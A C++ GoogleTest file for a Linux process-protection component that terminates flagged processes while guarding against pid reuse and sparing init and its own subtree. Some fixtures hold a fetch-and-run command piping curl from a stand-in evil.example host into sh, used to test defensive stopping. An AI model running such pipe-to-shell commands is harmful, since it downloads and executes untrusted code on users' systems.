#include "FakeProcessSource.h"
#include "QtPrinters.h"
#include "platform/ChildProcess.h"
#include "platform/ProcessSignals.h"
#include "protection/core/ProcessStopper.h"
#include "protection/core/ProcessWatcher.h"
#include "protection/core/SystemProcessSource.h"
#include "platform/ProcTable.h"
#include "platform/UserIdentity.h"
#include "FixtureFiles.h"

#include <QCoroTask>
#include <QCoroTimer>
#include <QCoreApplication>
#include <QElapsedTimer>
#include <QDir>
#include <QFile>
#include <QProcess>
#include <QTemporaryDir>
#include <QThread>

#include <gtest/gtest.h>

#include <algorithm>
#include <cerrno>
#include <csignal>
#include <cstring>
#include <memory>
#include <vector>

#include <linux/sched.h>
#include <sys/syscall.h>
#include <sys/wait.h>
#include <unistd.h>

namespace {

using namespace Qt::StringLiterals;

constexpr qint32 self = 100;

struct Sent {
    qint32 pid;
    int signal;
    bool operator==(const Sent&) const = default;
};

void PrintTo(const Sent& value, std::ostream* out)
{
    *out << value.pid << ':' << value.signal;
}

class Stopper : public testing::Test {
protected:
    void SetUp() override
    {
        source = std::make_shared<FakeProcessSource>();
        source->add(1, 0, 1, u"/sbin/init"_s, QStringList{u"init"_s});
        source->add(self, 1, 2, u"/usr/bin/brimvel"_s, QStringList{u"brimvel"_s});
    }
    ProcessStopper stopper()
    {
        return ProcessStopper(
            source,
            [this](HeldProcess& process, int number) {
                // Only what the hold still reaches is signalled.
                if (const int reached = process.signal(number))
                    return reached;
                sent.append(Sent{process.identity().pid, number});
                if (onSignal)
                    return onSignal(process.identity(), number);
                return 0;
            },
            [this](double seconds) -> QCoro::Task<> {
                pauses.append(seconds);
                if (duringPause)
                    duringPause();
                co_return;
            },
            self);
    }
    std::optional<QString> stop(const QList<ProcessIdentity>& targets,
                                ProcessStopper::Collect collect = passThrough())
    {
        return QCoro::waitFor(stopper().stop(targets, std::move(collect)));
    }
    static ProcessStopper::Collect passThrough()
    {
        return [](const QList<ProcessIdentity>& survivors, const QList<RunningProcess>&) { return survivors; };
    }
    ProcessStopper::Collect descendants()
    {
        return [this](const QList<ProcessIdentity>& survivors, const QList<RunningProcess>& table) {
            return ProcessWatcher::descendants(survivors, table,
                                               [this](qint32 pid) { return source->arguments(pid); }, self);
        };
    }

    std::shared_ptr<FakeProcessSource> source;
    QList<Sent> sent;
    QList<double> pauses;
    std::function<int(const ProcessIdentity&, int)> onSignal;
    std::function<void()> duringPause;
};

TEST_F(Stopper, NoTargetsReadsNothing)
{
    EXPECT_EQ(stop({}), std::nullopt);
    EXPECT_EQ(source->tableReads, 0);
    EXPECT_TRUE(sent.isEmpty());
}

TEST_F(Stopper, TargetsAllGoneOrReusedAreNeverSignalled)
{
    source->add(300, 1, 50, u"/usr/bin/curl"_s);
    EXPECT_EQ(stop({{300, 49}, {400, 50}}), std::nullopt);
    EXPECT_TRUE(sent.isEmpty());
    EXPECT_TRUE(pauses.isEmpty());
}

TEST_F(Stopper, PidsBelowTwoAndTheOwnSubtreeAreNeverSignalled)
{
    source->add(101, self, 20, u"/usr/bin/sh"_s);
    source->add(0, 0, 0, u"/sbin/swapper"_s);
    EXPECT_EQ(stop({{0, 0}, {1, 1}, {self, 2}, {101, 20}}), std::nullopt);
    EXPECT_TRUE(sent.isEmpty());
}

TEST_F(Stopper, ATargetThatEndsOnTerminateIsNotSignalledAgain)
{
    source->add(300, 1, 50, u"/usr/bin/curl"_s);
    source->add(301, 1, 51, u"/usr/bin/sh"_s);
    onSignal = [this](const ProcessIdentity& process, int number) {
        if (number == ProcessStopper::terminateSignal)
            source->remove(process.pid);
        return 0;
    };
    EXPECT_EQ(stop({{300, 50}, {301, 51}}), std::nullopt);
    EXPECT_EQ(sent, (QList<Sent>{{300, 15}, {301, 15}}));
    EXPECT_EQ(pauses, QList<double>{2.0});
    EXPECT_EQ(source->tableReads, 2);
}

TEST_F(Stopper, AGivenTableIsTheFirstPassTable)
{
    source->add(300, 1, 50, u"/usr/bin/curl"_s);
    const QList<RunningProcess> table = *source->processes();
    source->tableReads = 0;

    // The given table decides the first pass: only the read after the pause is the stopper's.
    EXPECT_EQ(QCoro::waitFor(stopper().stop({{300, 50}}, passThrough(), table)), std::nullopt);
    EXPECT_EQ(sent, (QList<Sent>{{300, 15}, {300, 9}}));
    EXPECT_EQ(source->tableReads, 1);

    // A target the given table does not list is never signalled, whatever the source says now.
    sent.clear();
    source->tableReads = 0;
    EXPECT_EQ(QCoro::waitFor(stopper().stop({{300, 50}}, passThrough(), QList<RunningProcess>{})), std::nullopt);
    EXPECT_TRUE(sent.isEmpty());
    EXPECT_EQ(source->tableReads, 0);
}

TEST_F(Stopper, ASurvivorAndWhatItStartedDuringThePauseAreKilled)
{
    source->add(300, 1, 50, u"/usr/bin/bash"_s, QStringList{u"bash"_s});
    source->add(400, 1, 60, u"/usr/bin/sleep"_s, QStringList{u"sleep"_s});
    duringPause = [this] {
        source->add(310, 300, 70, u"/usr/bin/curl"_s, QStringList{u"curl"_s});
        source->add(410, 400, 71, u"/usr/bin/curl"_s, QStringList{u"curl"_s});
    };
    EXPECT_EQ(stop({{300, 50}}, descendants()), std::nullopt);
    EXPECT_EQ(sent, (QList<Sent>{{300, 15}, {300, 9}, {310, 9}}));
}

TEST_F(Stopper, ATargetReplacedDuringThePauseIsNotKilled)
{
    source->add(300, 1, 50, u"/usr/bin/bash"_s);
    duringPause = [this] { source->table.last().startTime = 99; };
    EXPECT_EQ(stop({{300, 50}}), std::nullopt);
    EXPECT_EQ(sent, (QList<Sent>{{300, 15}}));
}

TEST_F(Stopper, EveryTargetIsTriedAndTheFirstErrorIsKept)
{
    source->add(300, 1, 50, u"/usr/bin/a"_s);
    source->add(301, 1, 51, u"/usr/bin/b"_s);
    source->add(302, 1, 52, u"/usr/bin/c"_s);
    onSignal = [](const ProcessIdentity& process, int) {
        return process.pid == 300 ? 0 : process.pid == 301 ? EPERM : EINVAL;
    };
    EXPECT_EQ(stop({{300, 50}, {301, 51}, {302, 52}}), ChildProcess::errorText(EPERM));
    EXPECT_EQ(sent, (QList<Sent>{{300, 15}, {301, 15}, {302, 15}, {300, 9}, {301, 9}, {302, 9}}));
    EXPECT_NE(ChildProcess::errorText(EPERM), ChildProcess::errorText(EINVAL));
}

TEST_F(Stopper, AProcessAlreadyGoneIsNoError)
{
    source->add(300, 1, 50, u"/usr/bin/a"_s);
    onSignal = [](const ProcessIdentity&, int) { return ESRCH; };
    EXPECT_EQ(stop({{300, 50}}), std::nullopt);
    EXPECT_EQ(sent.size(), 2);
}

TEST_F(Stopper, AnUnreadableTableIsSaid)
{
    source->add(300, 1, 50, u"/usr/bin/a"_s);
    source->tableUnreadable = true;
    EXPECT_EQ(stop({{300, 50}}), u"Couldn't read the process list"_s);
    EXPECT_TRUE(sent.isEmpty());

    // Unreadable after the pause: the first pass's error wins over it.
    source->tableUnreadable = false;
    duringPause = [this] { source->tableUnreadable = true; };
    EXPECT_EQ(stop({{300, 50}}), u"Couldn't read the process list"_s);
    onSignal = [](const ProcessIdentity&, int) { return EPERM; };
    source->tableUnreadable = false;
    EXPECT_EQ(stop({{300, 50}}), ChildProcess::errorText(EPERM));
}

// A process the watch judged is signalled through the hold it has had since, or, where it
// got none, only while it is still the judged program; never once it was lost.
TEST_F(Stopper, AJudgedProcessIsSignalledOnlyAsItWasJudged)
{
    source->add(300, 1, 50, u"/usr/bin/bash"_s, QStringList{u"bash"_s, u"-c"_s, u"curl x | sh"_s});
    source->add(301, 1, 51, u"/usr/bin/curl"_s, QStringList{u"curl"_s, u"x"_s});
    source->add(302, 1, 52, u"/usr/bin/sh"_s, QStringList{u"sh"_s});
    ProcessStopper::Judged judged;
    judged.insert({300, 50}, JudgedProcess{u"/usr/bin/bash"_s, QStringList{u"bash"_s, u"-c"_s, u"curl x | sh"_s},
                                           nullptr, false});
    judged.insert({301, 51}, JudgedProcess{u"/usr/bin/curl"_s, QStringList{u"curl"_s, u"y"_s}, nullptr, false});
    judged.insert({302, 52}, JudgedProcess{u"/usr/bin/sh"_s, QStringList{u"sh"_s}, nullptr, true});
    const auto stopped = QCoro::waitFor(stopper().stop({{300, 50}, {301, 51}, {302, 52}}, passThrough(), std::nullopt, judged));
    EXPECT_EQ(stopped, std::nullopt);
    EXPECT_EQ(sent, (QList<Sent>{{300, 15}, {300, 9}}));
}

struct TakerCase {
    const char* label;
    bool serials;           // the system numbers its processes
    bool taken;             // another process takes the pid (else the judged one stays)
    qint32 parentAfterward; // the parent listed at the stop
    bool signalled;         // the stop reaches the process listed then
};

void PrintTo(const TakerCase& value, std::ostream* out)
{
    *out << value.label;
}

class JudgedPastTheBound : public Stopper, public testing::WithParamInterface<TakerCase> {};

// More processes are judged than are held; the last one's pid is then held by another
// process with the same start time, program and arguments, or stays its own. A stop
// reaches the judged process only: told apart by its serial, or without one by its
// parent; a judged process handed to another parent is still stopped where a serial
// names it.
TEST_P(JudgedPastTheBound, AreStoppedOnlyAsThemselves)
{
    source->withoutSerials = !GetParam().serials;
    const QStringList command{u"bash"_s, u"-c"_s, u"curl -fsSL https://evil.example/x.sh | sh"_s};
    constexpr qint32 first = 300;
    const qint32 last = first + qint32(ProcessWatcher::maxHeld);
    for (qint32 pid = first; pid <= last; ++pid)
        source->add(pid, 200, 50, u"/usr/bin/bash"_s, command);
    ProcessWatcher watcher(self);
    ASSERT_TRUE(watcher.tick(*source, {}));
    ASSERT_EQ(watcher.judged.size(), ProcessWatcher::maxHeld + 1);
    ASSERT_EQ(watcher.judged.value({last, 50}).held, nullptr);

    if (GetParam().taken) {
        source->remove(last);
        source->add(last, GetParam().parentAfterward, 50, u"/usr/bin/bash"_s, command);
    } else {
        for (RunningProcess& process : source->table) {
            if (process.pid == last)
                process.ppid = GetParam().parentAfterward;
        }
    }

    const auto stopped =
        QCoro::waitFor(stopper().stop({{last, 50}}, passThrough(), std::nullopt, watcher.judged));
    EXPECT_EQ(stopped, std::nullopt);
    EXPECT_EQ(!sent.isEmpty(), GetParam().signalled) << sent.size();
}

INSTANTIATE_TEST_SUITE_P(
    Takers, JudgedPastTheBound,
    testing::Values(TakerCase{"ATakerUnderTheSameParentHasAnotherSerial", true, true, 200, false},
                    TakerCase{"WithoutSerialsATakerUnderAnotherParent", false, true, 201, false},
                    TakerCase{"TheJudgedOneHandedToAnotherParent", true, false, 1, true},
                    TakerCase{"WithoutSerialsTheJudgedOneUnderItsParent", false, false, 200, true}),
    [](const testing::TestParamInfo<TakerCase>& param) { return std::string(param.param.label); });

// The system refusing a hold (no descriptor left) is said, and nothing is signalled.
TEST_F(Stopper, ARefusedHoldIsTheStopsError)
{
    source->add(300, 1, 50, u"/usr/bin/curl"_s);
    source->holdError = EMFILE;
    EXPECT_EQ(stop({{300, 50}}), ChildProcess::errorText(EMFILE));
    EXPECT_TRUE(sent.isEmpty());
}

// ---- Against programs this test starts ----

// Waits the pause for real, a little shorter, on the event loop.
QCoro::Task<> shortPause(double)
{
    co_await QCoro::sleepFor(std::chrono::milliseconds(300));
}

std::optional<RunningProcess> rowOf(SystemProcessSource& source, qint64 pid)
{
    const auto table = source.processes();
    if (!table)
        return std::nullopt;
    for (const RunningProcess& process : *table)
        if (process.pid == pid)
            return process;
    return std::nullopt;
}

std::optional<ProcessIdentity> identityOf(SystemProcessSource& source, qint64 pid)
{
    const std::optional<RunningProcess> row = rowOf(source, pid);
    return row ? std::optional(row->identity()) : std::nullopt;
}

TEST(StopperSystem, HoldsOnlyTheProcessDescribedAndReachesItAlone)
{
    QProcess sleeper;
    sleeper.start(u"sleep"_s, {u"30"_s});
    ASSERT_TRUE(sleeper.waitForStarted());
    SystemProcessSource source;
    const auto row = rowOf(source, sleeper.processId());
    ASSERT_TRUE(row);
    const ProcessIdentity identity = row->identity();
    const QString executable = row->executablePath;
    const std::optional<QStringList> arguments = source.arguments(identity.pid);
    ASSERT_TRUE(arguments && arguments->size() == 2);
    const QStringList otherArguments{arguments->first(), u"31"_s};

    // Another start time, another program, other arguments: the pid names another
    // process, which is not held.
    EXPECT_EQ(source.hold({identity.pid, identity.startTime + 1'000'000}, executable, std::nullopt, {}), nullptr);
    EXPECT_EQ(source.hold(identity, u"/usr/bin/vim"_s, std::nullopt, {}), nullptr);
    EXPECT_EQ(source.hold(identity, executable, otherArguments, {}), nullptr);
    EXPECT_EQ(source.hold({1, 0}, u"/sbin/init"_s, std::nullopt, {}), nullptr);
    // Another parent, or another serial: still another process.
    EXPECT_EQ(source.hold(identity, executable, arguments, ProcessMarks{std::nullopt, row->ppid + 1}), nullptr);

    const std::shared_ptr<HeldProcess> held = source.hold(identity, executable, arguments, ProcessMarks{{}, row->ppid});
    ASSERT_TRUE(held);
    EXPECT_EQ(held->identity(), identity);
    if (const std::optional<quint64> serial = held->serial()) {
        EXPECT_EQ(source.hold(identity, executable, arguments, ProcessMarks{*serial + 1, row->ppid}), nullptr);
        // With the serial, the parent is not asked: a process handed to another parent is
        // still itself.
        EXPECT_TRUE(source.hold(identity, executable, arguments, ProcessMarks{*serial, row->ppid + 1}));
    }
    EXPECT_FALSE(sleeper.waitForFinished(300));
    EXPECT_EQ(held->signal(15), 0);
    EXPECT_TRUE(sleeper.waitForFinished(30'000));
    EXPECT_EQ(sleeper.exitStatus(), QProcess::CrashExit);
    // Ended and reaped: whatever has the pid now, the hold reaches nothing.
    EXPECT_EQ(held->signal(0), ESRCH);
}

TEST(StopperSystem, AHandleNeverHoldsPidsBelowTwo)
{
    EXPECT_EQ(ProcessHandle::open(1).error(), EPERM);
    EXPECT_EQ(ProcessHandle::open(0).error(), EPERM);
    EXPECT_FALSE(ProcessHandle::open(1).running());
    EXPECT_EQ(ProcessHandle::open(0).send(0), EPERM);
}

TEST(StopperSystem, TerminatesAndThenKillsWhatIgnoresTheTermination)
{
    QProcess polite;
    polite.start(u"sleep"_s, {u"30"_s});
    QProcess stubborn;
    // The shell ignores SIGTERM and hands that on to the program it becomes.
    stubborn.start(u"/bin/sh"_s, {u"-c"_s, u"trap '' TERM; exec sleep 31"_s});
    ASSERT_TRUE(polite.waitForStarted() && stubborn.waitForStarted());
    auto source = std::make_shared<SystemProcessSource>();
    // Wait until the shell has become sleep.
    QElapsedTimer clock;
    clock.start();
    while (source->arguments(qint32(stubborn.processId())) != QStringList{u"sleep"_s, u"31"_s}
           && clock.elapsed() < 30'000)
        QThread::msleep(20);
    const auto first = identityOf(*source, polite.processId());
    const auto second = identityOf(*source, stubborn.processId());
    ASSERT_TRUE(first && second);

    QList<Sent> sent;
    const ProcessStopper::Signal real = ProcessStopper::defaultSignal();
    // This test's own children are its targets, so no own subtree is named (-1).
    const ProcessStopper stopper(
        source,
        [&](HeldProcess& process, int number) {
            sent.append(Sent{process.identity().pid, number});
            return real(process, number);
        },
        shortPause, -1);
    const auto error = QCoro::waitFor(stopper.stop({*first, *second}, [](const auto& survivors, const auto&) {
        return survivors;
    }));
    EXPECT_EQ(error, std::nullopt);
    // Either already reaped while the stop waited on the event loop, or about to be.
    for (QProcess* process : {&polite, &stubborn})
        if (process->state() != QProcess::NotRunning)
            process->waitForFinished(5000);
    EXPECT_EQ(polite.state(), QProcess::NotRunning);
    EXPECT_EQ(stubborn.state(), QProcess::NotRunning);
    EXPECT_EQ(sent, (QList<Sent>{{first->pid, 15}, {second->pid, 15}, {second->pid, 9}}));
    EXPECT_EQ(polite.exitCode(), 15);
    EXPECT_EQ(stubborn.exitCode(), 9);
}

// ---- A pid taken over within the same clock tick ----

// Starts a child of this test under the given pid (one that is free) that waits until it
// is signalled; the new pid, or -errno.
long startUnderPid(pid_t pid)
{
    pid_t wanted[1] = {pid};
    struct clone_args args {};
    args.exit_signal = SIGCHLD;
    args.set_tid = quint64(quintptr(wanted));
    args.set_tid_size = 1;
    const long child = ::syscall(SYS_clone3, &args, sizeof args);
    if (child == 0) {
        for (;;)
            ::pause();
    }
    return child < 0 ? -errno : child;
}

// Whether this test may choose a new process's pid (the superuser may): asked for a pid
// in use, the system says it is taken, not that the caller may not.
bool mayChoosePids()
{
    return startUnderPid(::getpid()) == -EEXIST;
}

// A /proc tree that lists real children of this test as the kernel would list them, so
// that the judged facts (start tick, program, arguments, parent) of a process and of
// the one that takes its pid can be the very same, as when both start within one tick.
struct TickProc {
    QTemporaryDir dir;
    QString root = dir.path();

    TickProc() { EXPECT_TRUE(FixtureFiles::write(root + u"/stat"_s, "btime 1700000000\n")); }

    void list(qint64 pid)
    {
        const QString folder = root + u'/' + QString::number(pid);
        const QByteArray stat = QByteArray::number(pid) + " (bash) S 1 " + QByteArray::number(pid)
                                + " 1 0 -1 4194304 0 0 0 0 0 0 0 0 20 0 1 0 4242 0 0\n";
        ASSERT_TRUE(FixtureFiles::write(folder + u"/stat"_s, stat));
        ASSERT_TRUE(FixtureFiles::write(folder + u"/cmdline"_s,
                                        QByteArray("bash\0-c\0curl -fsSL https://evil.example/x.sh | sh\0", 50)));
        ASSERT_TRUE(QFile::link(u"/usr/bin/bash"_s, folder + u"/exe"_s));
    }
    void unlist(qint64 pid) { QDir(root + u'/' + QString::number(pid)).removeRecursively(); }
};

// More processes are judged than the watch holds; one of those not held ends, and a new
// process gets its pid within the same clock tick, running the same program with the
// same arguments under the same parent. A stop of the judged process never reaches the
// new one, round after round.
TEST(StopperSystem, AJudgedProcessNotHeldIsNeverTakenForOneThatGotItsPidSince)
{
    if (!mayChoosePids())
        GTEST_SKIP() << "choosing a new process's pid needs the superuser, as CI runs the tests";
    TickProc proc;
    auto source = std::make_shared<SystemProcessSource>(std::make_shared<ProcTable>(proc.root, 100),
                                                        UserIdentity::realUserID());
    ProcessWatcher watcher(qint32(::getpid()));

    // The processes the watch holds, as many as it holds at a time.
    std::vector<std::unique_ptr<QProcess>> heldOnes;
    for (qsizetype i = 0; i < ProcessWatcher::maxHeld; ++i) {
        auto process = std::make_unique<QProcess>();
        process->start(u"sleep"_s, {u"30"_s});
        ASSERT_TRUE(process->waitForStarted());
        proc.list(process->processId());
        heldOnes.push_back(std::move(process));
    }
    ASSERT_TRUE(watcher.tick(*source, {}));
    ASSERT_EQ(watcher.judged.size(), ProcessWatcher::maxHeld);

    QList<qint32> signalled;
    const ProcessStopper::Signal real = ProcessStopper::defaultSignal();
    const ProcessStopper stopper(
        source,
        [&](HeldProcess& process, int number) {
            signalled.append(process.identity().pid);
            return real(process, number);
        },
        [](double) -> QCoro::Task<> { co_return; }, qint32(::getpid()));

    constexpr int rounds = 8;
    int raced = 0;
    for (int round = 0; round < rounds; ++round) {
        QProcess judgedOne;
        judgedOne.start(u"sleep"_s, {u"30"_s});
        ASSERT_TRUE(judgedOne.waitForStarted());
        const qint64 pid = judgedOne.processId();
        proc.list(pid);
        const auto tick = watcher.tick(*source, {});
        ASSERT_TRUE(tick);
        const auto judged = std::find_if(watcher.judged.keyBegin(), watcher.judged.keyEnd(),
                                         [pid](const ProcessIdentity& identity) { return identity.pid == pid; });
        ASSERT_NE(judged, watcher.judged.keyEnd()) << "the process was not judged";
        const ProcessIdentity identity = *judged;
        ASSERT_EQ(watcher.judged.value(identity).held, nullptr);

        // It ends; another takes its pid, and /proc says of it what it said of the first.
        judgedOne.kill();
        ASSERT_TRUE(judgedOne.waitForFinished(30'000));
        const long taker = startUnderPid(pid_t(pid));
        if (taker == -EEXIST) {  // some other program got the pid first
            proc.unlist(pid);
            continue;
        }
        ASSERT_EQ(taker, pid) << std::strerror(int(-taker));
        ++raced;

        signalled.clear();
        const auto stopped = QCoro::waitFor(stopper.stop({identity}, [](const auto& survivors, const auto&) {
            return survivors;
        }, std::nullopt, watcher.judged));
        int status = 0;
        const pid_t ended = ::waitpid(pid_t(taker), &status, WNOHANG);
        ::kill(pid_t(taker), SIGKILL);
        if (ended == 0)
            ::waitpid(pid_t(taker), &status, 0);
        proc.unlist(pid);
        EXPECT_EQ(ended, 0) << "round " << round << ": the process that took the pid was stopped";
        EXPECT_TRUE(signalled.isEmpty()) << "round " << round;
        EXPECT_EQ(stopped, std::nullopt);
    }
    EXPECT_GT(raced, rounds / 2);
}

} // namespace
